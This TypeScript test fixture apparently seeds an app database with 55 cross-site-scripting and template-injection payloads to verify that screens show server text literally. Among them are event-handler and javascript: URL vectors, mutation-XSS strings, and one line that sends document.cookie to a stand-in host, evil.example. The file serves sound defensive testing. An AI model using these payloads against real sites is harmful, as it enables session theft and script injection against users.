// The `hostile` scenario: the default data with every text a screen shows replaced by markup,
// addresses and template syntax that would run if any screen rendered server text as HTML.
// Each payload calls `__xss(n)`; a journey defines that function and counts the calls (none is
// the only right answer), and checks the payloads reach the screen as the text they are.
import type { Db } from '../db'

const RLO = '\u202E'
const LRI = '\u2066'
const PDI = '\u2069'
const ZWSP = '\u200B'
const ZWJ = '\u200D'
const BOM = '\uFEFF'

export const HOSTILE_PAYLOADS: readonly string[] = [
  '<script>__xss(0)</script>',
  '<img src=x onerror=__xss(1)>',
  '<svg onload=__xss(2)>',
  '<svg><script>__xss(3)</script></svg>',
  '"><script>__xss(4)</script>',
  "'><img src=x onerror=__xss(5)>",
  '<iframe src="javascript:__xss(6)"></iframe>',
  '<a href="javascript:__xss(7)">点我领取奖励</a>',
  'javascript:__xss(8)',
  'JaVaScRiPt:__xss(9)',
  'data:text/html,<script>__xss(10)</script>',
  'data:text/html;base64,PHNjcmlwdD5fX3hzcygxMSk8L3NjcmlwdD4=',
  '<body onload=__xss(12)>',
  '<details open ontoggle=__xss(13)>',
  '<input autofocus onfocus=__xss(14)>',
  '<video><source onerror=__xss(15)></video>',
  '<audio src=x onerror=__xss(16)>',
  '<object data="javascript:__xss(17)"></object>',
  '<embed src="javascript:__xss(18)">',
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss(19)>',
  '<style>@import "javascript:__xss(20)";</style>',
  '<div style="background:url(javascript:__xss(21))">样式</div>',
  '<base href="javascript:__xss(22)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:__xss(23)">',
  '<form action="javascript:__xss(24)"><button>提交</button></form>',
  '<marquee onstart=__xss(25)>跑马灯</marquee>',
  '<svg><animate onbegin=__xss(26) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:__xss(27)"><text x="20" y="20">点</text></a></svg>',
  '<img src="x` `<script>__xss(28)</script>"` `>',
  '<scr<script>ipt>__xss(29)</scr</script>ipt>',
  '&lt;script&gt;__xss(30)&lt;/script&gt;',
  '&#60;img src=x onerror=__xss(31)&#62;',
  '%3Cscript%3E__xss(32)%3C%2Fscript%3E',
  '\\u003cscript\\u003e__xss(33)\\u003c/script\\u003e',
  "{{constructor.constructor('__xss(34)')()}}",
  "{{ $el.ownerDocument.defaultView.__xss(35) }}",
  "${__xss(36)}",
  '#{__xss(37)}',
  '<%= __xss(38) %>',
  "{{_c.constructor('__xss(39)')()}}",
  '[[__xss(40)]]',
  // An attribute a template compiler would obey, sent as plain text: it must show as these characters.
  "v-html=\"'<img src=x onerror=__xss(41)>'\"",
  '</textarea><script>__xss(42)</script>',
  '</title><script>__xss(43)</script>',
  '--><script>__xss(44)</script><!--',
  ']]><script>__xss(45)</script>',
  `${RLO}gnp.exe${PDI}__xss(46) 反向文字`,
  `课程${ZWSP}名称${ZWJ}零宽${BOM}字符__xss(47)`,
  `${LRI}عربي${PDI} 混排 __xss(48)`,
  '<img src=x onerror="fetch(\'//evil.example/\'+document.cookie);__xss(49)">',
  '<a href="https://evil.example" target="_top">__xss(50) 外部链接</a>',
  '<link rel=import href="data:text/html,<script>__xss(51)</script>">',
  '\'"`;__xss(52)//',
  '<noscript><p title="</noscript><img src=x onerror=__xss(53)>">',
  '🙂<b>粗体</b>&amp;<i>斜体</i>__xss(54)',
]

/**
 * Every column whose text a screen shows. A new screen that shows another server text adds its
 * column here; columns of tables this database does not have yet are skipped.
 */
export const HOSTILE_COLUMNS: readonly (readonly [table: string, column: string])[] = [
  ['organ', 'name'],
  ['organ', 'brief'],
  ['pmuser', 'name'],
  ['pmuser', 'class_msg'],
  ['pmuser', 'remarks'],
  ['teacher', 'name'],
  ['teacher', 'brief_msg'],
  ['teacher', 'certificate'],
  ['teacher', 'grade_msg'],
  ['teacher', 'style_msg'],
  ['teacher', 'teaching_experience_msg'],
  ['ctch_class', 'name'],
  ['ctch_class', 'course_name'],
  ['ctch_class', 'subject'],
  ['ctch_class_detail', 'name'],
  ['assistant', 'name'],
  ['mgroup', 'name'],
  ['gmessage', 'title'],
  ['gmessage', 'content'],
  ['gmessage', 'send_user_name'],
  ['coupon', 'name'],
  ['coupon', 'remarks'],
  ['ccd_evaluate', 'evaluate_msg'],
  ['ccd_evaluate', 'user_name'],
  ['school', 'name'],
  ['courseware', 'name'],
  ['knowledge_point', 'name'],
  ['account_detail', 'remark'],
  ['pay_order', 'subject'],
  ['vip_offer', 'name'],
  ['vip_offer', 'remark'],
  ['vip_offer', 'money_remark'],
  ['iap_topup', 'describe'],
  ['earning', 'name'],
  ['earning', 'purchase_name'],
  ['user_bill', 'name'],
  ['account_detail_note', 'remark'],
  ['area', 'name'],
  ['ctch_class_detail', 'class_address'],
]

/**
 * Columns holding a JSON text a screen reads fields of (an order's `message`): the payloads go
 * into those text fields, so the record still reads and its texts reach the screen.
 */
export const HOSTILE_JSON_FIELDS: readonly (readonly [table: string, column: string, fields: readonly string[]])[] = [
  ['pay_order', 'message', ['organName', 'couponName']],
]

function columnsOf(db: Db, table: string): Set<string> {
  return new Set((db.prepare(`SELECT name FROM pragma_table_info(?)`).all(table) as { name: string }[]).map((r) => r.name))
}

/**
 * Writes the payloads into the columns, row after row, going round the corpus so that every
 * payload lands in several kinds of text. Answers how many values were replaced.
 */
export function makeHostile(db: Db): number {
  let next = 0
  let written = 0
  for (const [table, column] of HOSTILE_COLUMNS) {
    if (!columnsOf(db, table).has(column)) continue
    // A NULL stays NULL: it means "none", which a screen shows differently from a text.
    const rowids = db.prepare(`SELECT rowid FROM "${table}" WHERE "${column}" IS NOT NULL ORDER BY rowid`).pluck().all() as number[]
    const update = db.prepare(`UPDATE "${table}" SET "${column}" = ? WHERE rowid = ?`)
    for (const rowid of rowids) {
      update.run(HOSTILE_PAYLOADS[next % HOSTILE_PAYLOADS.length], rowid)
      next++
      written++
    }
  }
  for (const [table, column, fields] of HOSTILE_JSON_FIELDS) {
    if (!columnsOf(db, table).has(column)) continue
    const rows = db.prepare(`SELECT rowid, "${column}" AS value FROM "${table}" ORDER BY rowid`).all() as { rowid: number; value: string }[]
    const update = db.prepare(`UPDATE "${table}" SET "${column}" = ? WHERE rowid = ?`)
    for (const { rowid, value } of rows) {
      let record: Record<string, unknown>
      try {
        const parsed: unknown = JSON.parse(value)
        record = typeof parsed === 'object' && parsed !== null && !Array.isArray(parsed) ? (parsed as Record<string, unknown>) : {}
      } catch {
        record = {}
      }
      for (const field of fields) record[field] = HOSTILE_PAYLOADS[next++ % HOSTILE_PAYLOADS.length]
      update.run(JSON.stringify(record), rowid)
      written++
    }
  }
  return written
}
